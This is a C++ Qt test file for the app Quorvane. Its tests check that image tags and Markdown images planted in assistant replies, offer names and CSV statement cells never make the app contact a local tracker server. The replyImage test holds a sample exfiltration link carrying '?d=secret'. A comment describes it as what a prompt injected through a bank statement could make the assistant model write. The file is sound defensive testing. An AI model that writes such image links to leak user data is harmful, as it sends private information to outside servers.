// Outside text never makes the app reach the network: an image named in a reply, an offer's name or a
// statement's cells is never fetched. A tracker server on this computer counts every connection
// while the real root view shows such text.

#include "app/app_container.h"
#include "assistant/conversation_notifier.h"
#include "backend_sign_in.h"
#include "core/offline_network.h"
#include "local_backend.h"
#include "navigation/router.h"
#include "profile/info_notifier.h"
#include "profile_builder.h"
#include "statement/statement_draft.h"
#include "test_app.h"
#include "ui_helpers.h"

#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QNetworkAccessManager>
#include <QNetworkReply>
#include <QPointer>
#include <QQmlApplicationEngine>
#include <QQuickItem>
#include <QQuickWindow>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QtTest>

#include <algorithm>
#include <memory>

using namespace Qt::StringLiterals;

namespace {

// Items under `root` whose accessible name starts with `prefix`, in tree order.
QList<QQuickItem *> namedStartingWith(QQuickItem *root, const QString &prefix) {
    QList<QQuickItem *> out;
    if (!root || !root->isVisible())
        return out;
    if (ui::accessibleName(root).startsWith(prefix))
        out << root;
    for (QQuickItem *child : root->childItems())
        out << namedStartingWith(child, prefix);
    return out;
}

// Whether a shown item under `root` has `text` as its text (a tool tip's text shows in the
// window's overlay).
bool textShown(QQuickItem *root, const QString &text) {
    if (!root || !root->isVisible())
        return false;
    if (root->property("text").toString() == text && ui::isShown(root))
        return true;
    const QList<QQuickItem *> children = root->childItems();
    return std::any_of(children.begin(), children.end(),
                       [&](QQuickItem *child) { return textShown(child, text); });
}

} // namespace

class TstNoRemoteContent : public QObject {
    Q_OBJECT

    // Answers nothing; counts connections.
    QTcpServer m_tracker;
    int m_connections = 0;
    QTemporaryDir m_dir;
    std::unique_ptr<LocalBackend> m_backend;
    std::unique_ptr<TestApp> m_app;
    std::unique_ptr<QQmlApplicationEngine> m_engine;
    QQuickWindow *m_window = nullptr;

    [[nodiscard]] QString trackerUrl(const QString &file) const {
        return u"http://127.0.0.1:%1/%2"_s.arg(m_tracker.serverPort()).arg(file);
    }
    [[nodiscard]] QString imageTag(const QString &file) const {
        return u"<img src=\"%1\">"_s.arg(trackerUrl(file));
    }

    // The sample catalogue with every deposit named with an image, so whichever card shows, its name
    // and its tool tip hold one.
    [[nodiscard]] QString writeCatalogue() const {
        QFile sample(QStringLiteral(QUORVANE_SAMPLE_CATALOGUE));
        if (!sample.open(QIODevice::ReadOnly))
            return {};
        QJsonObject catalogue = QJsonDocument::fromJson(sample.readAll()).object();
        QJsonArray tables = catalogue[u"tables"_s].toArray();
        for (qsizetype t = 0; t < tables.size(); ++t) {
            QJsonObject table = tables[t].toObject();
            if (table[u"name"_s].toString() != u"Deposit"_s)
                continue;
            QJsonArray rows = table[u"rows"_s].toArray();
            for (qsizetype r = 0; r < rows.size(); ++r) {
                QJsonObject row = rows[r].toObject();
                row[u"offerName"_s] = imageTag(u"offer.png"_s) + u"Trap Savings - online"_s;
                row[u"bankName"_s] = imageTag(u"bank.png"_s) + u"Trap Bank"_s;
                rows[r] = row;
            }
            table[u"rows"_s] = rows;
            tables[t] = table;
        }
        catalogue[u"tables"_s] = tables;
        const QString path = m_dir.filePath(u"catalogue.json"_s);
        QFile out(path);
        if (!out.open(QIODevice::WriteOnly) || out.write(QJsonDocument(catalogue).toJson()) < 0)
            return {};
        return path;
    }

    // The real root view on a complete profile (it lands on the insights screen). `guarded`: the
    // engine is prepared as the app prepares it; otherwise it keeps Qt's own network, which shows
    // whether the text itself stays plain.
    bool open(bool guarded) {
        m_app->container().infoProvider()->setState([](const InfoState &) {
            return ProfileBuilder().bankAccountType(BankAccountType::checking).build();
        });
        m_engine = std::make_unique<QQmlApplicationEngine>();
        if (guarded)
            prepareQmlEngine(*m_engine);
        else
            m_engine->addImportPath(u"qrc:/"_s);
        m_engine->load(QUrl(u"qrc:/Quorvane/app/MainApp.qml"_s));
        m_window = ui::mainWindow(*m_engine);
        return m_window && ui::waitForObjectName(m_window, u"InsightsPage"_s);
    }

    // Gives a fetch that was set off time to arrive.
    int connectionsAfterAWhile() {
        QTest::qWait(1500);
        return m_connections;
    }

private slots:
    void initTestCase() {
        QVERIFY(m_tracker.listen(QHostAddress::LocalHost));
        connect(&m_tracker, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *socket = m_tracker.nextPendingConnection()) {
                ++m_connections;
                qWarning() << "the tracker was reached";
                socket->deleteLater();
            }
        });
        // The tracker sees a plain fetch.
        QNetworkAccessManager network;
        std::unique_ptr<QNetworkReply> probe(network.get(QNetworkRequest(QUrl(trackerUrl(u"probe.png"_s)))));
        QTRY_VERIFY(m_connections > 0);
        probe->abort();
        m_connections = 0;

        const QString catalogue = writeCatalogue();
        QVERIFY(!catalogue.isEmpty());
        m_backend =
            std::make_unique<LocalBackend>(LocalBackend::Credentials{}, QStringList{u"--data"_s, catalogue});
        QVERIFY(m_backend->start());
        m_backend->exportEnvironment();
    }

    void init() {
        QVERIFY(m_backend->reset());
        m_app = std::make_unique<TestApp>();
        QVERIFY(signInToLocalBackend(m_app->services(), *m_backend));
        m_connections = 0;
    }

    void cleanup() {
        m_engine.reset();
        m_window = nullptr;
        m_app.reset();
    }

    void cleanupTestCase() { m_backend.reset(); }

    // A reply naming an image in Markdown (as a prompt injected through a statement could make the
    // model write, with data in the address) shows without the image being fetched.
    void replyImage() {
        const QString reply = u"Your rate is fine. ![x](%1?d=secret) %2 Done."_s.arg(
            trackerUrl(u"track.png"_s), imageTag(u"html.png"_s));
        QVERIFY(m_backend->control({{"geminiReply", reply}, {"geminiChunks", 1}}));
        QVERIFY(open(true));
        QQuickItem *field = ui::waitForName(m_window, u"Message to the assistant"_s);
        QVERIFY(field);
        field->forceActiveFocus();
        for (const char c : QByteArray("Rates?"))
            QTest::keyClick(m_window, c);
        QTest::keyClick(m_window, Qt::Key_Return);
        ConversationNotifier *conversation = m_app->container().conversationProvider();
        QTRY_VERIFY_WITH_TIMEOUT(!conversation->replying() && conversation->state().size() == 3, 15000);
        QTRY_VERIFY(
            !namedStartingWith(m_window->contentItem(), u"Assistant: Your rate is fine."_s).isEmpty());
        QCOMPARE(connectionsAfterAWhile(), 0);
    }

    void offerName_data() {
        QTest::addColumn<bool>("guarded");
        QTest::newRow("as the app runs") << true;
        QTest::newRow("plain text alone") << false;
    }

    // An offer named with an image shows on its card, and in the card's tool tip, as written.
    void offerName() {
        QFETCH(bool, guarded);
        QVERIFY(open(guarded));
        const QString title = imageTag(u"offer.png"_s) + u"Trap Savings"_s;
        const QString tip = title + u" - online"_s; // the whole name
        QTRY_VERIFY_WITH_TIMEOUT(ui::findByName(m_window->contentItem(), title), 10000);
        // The strip may turn (and make its cards anew) meanwhile: the card is looked up each time.
        const auto hoverShowsTip = [&] {
            QPointer<QQuickItem> card = ui::findByName(m_window->contentItem(), title);
            if (!card || !ui::isShown(card))
                return false;
            const QPointF centre = card->mapToScene(QPointF(card->width() / 2, card->height() / 2));
            QTest::mouseMove(m_window, QPoint(1, 1));
            QTest::mouseMove(m_window, centre.toPoint());
            return QTest::qWaitFor([&] { return textShown(m_window->contentItem(), tip); }, 2000);
        };
        bool shown = false;
        for (int attempt = 0; attempt < 5 && !shown; ++attempt)
            shown = hoverShowsTip();
        QVERIFY(shown);
        QCOMPARE(connectionsAfterAWhile(), 0);
    }

    void statementCells_data() {
        QTest::addColumn<bool>("guarded");
        QTest::newRow("as the app runs") << true;
        QTest::newRow("plain text alone") << false;
    }

    // A statement with an image in a header and a cell opens in the column editor (its check box,
    // the preview's heading and cell) as written.
    void statementCells() {
        QFETCH(bool, guarded);
        QVERIFY(open(guarded));
        const QString header = imageTag(u"header.png"_s);
        const QString cell = imageTag(u"cell.png"_s);
        const QByteArray content =
            (u"\"%1\",Amount\n\"%2\",5\n"_s.arg(QString(header).replace(u'"', u"\"\""_s),
                                                QString(cell).replace(u'"', u"\"\""_s)))
                .toUtf8();
        const int draft =
            m_app->container().statementDraft()->open(StatementFile{u"trap.csv"_s, content.size(), content});
        QVERIFY(m_app->container().routerProvider()->go(u"CSVEditPage"_s, draft));
        QVERIFY(ui::waitForObjectName(m_window, u"CSVEditPage"_s));
        const auto checkBox = [&]() -> QQuickItem * {
            for (QQuickItem *item : ui::findAllByName(m_window->contentItem(), header))
                if (item->property("checked").isValid())
                    return item;
            return nullptr;
        };
        QTRY_VERIFY(checkBox());
        QVERIFY(checkBox()->property("checked").toBool());
        QCOMPARE(connectionsAfterAWhile(), 0);
    }
};

QTEST_MAIN(TstNoRemoteContent)
#include "tst_no_remote_content.moc"
